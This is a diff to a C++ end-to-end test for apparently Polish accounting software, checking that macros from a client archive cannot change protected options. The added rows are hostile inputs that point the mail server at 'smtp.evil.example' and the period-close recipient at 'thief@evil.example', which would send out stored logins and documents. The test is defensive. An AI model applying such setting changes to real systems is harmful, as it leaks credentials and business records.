@@ -66,6 +66,11 @@ TEST(HostileMacroE2E, RowsFromAClientArchiveAreRefusedAndChangeNothing)
         {10, "Opcje:ArchiwumChmuraPlik := \"" + victimPath + "\"",
          "Makro nie może zmienić opcji ArchiwumChmuraPlik"},
         {11, "ODSWIEZSCIEZKI()", "Funkcji ODSWIEZSCIEZKI nie można wywołać z makra."},
+        // The mail: its server would be handed the stored login, its
+        // recipient the month's documents.
+        {3, "Opcje:cPocztaSerwer := \"smtp.evil.example\"", "Makro nie może zmienić opcji cPocztaSerwer"},
+        {4, "Opcje:cZakonczOkresKsiegowyMail := \"thief@evil.example\"",
+         "Makro nie może zmienić opcji cZakonczOkresKsiegowyMail"},
     };
     // A harmless row runs: the shortcuts themselves work.
     const HostileRow harmless{12, "OpenWeb(\"https://example.invalid/pomoc\")", ""};
@@ -114,6 +119,7 @@ TEST(HostileMacroE2E, RowsFromAClientArchiveAreRefusedAndChangeNothing)
     ASSERT_TRUE(UNZIP((prog.path() / "Biuro" / "Firma.zip").string(), back.path()).isComplete());
     const std::string options = readFile(back.fsPath() / "Opcje.ini");
     EXPECT_EQ(options.find(victimPath), std::string::npos) << options;
+    EXPECT_EQ(options.find("evil.example"), std::string::npos) << options;
     EXPECT_EQ(options.find(kPassword), std::string::npos) << options; // stored protected only
 }
 
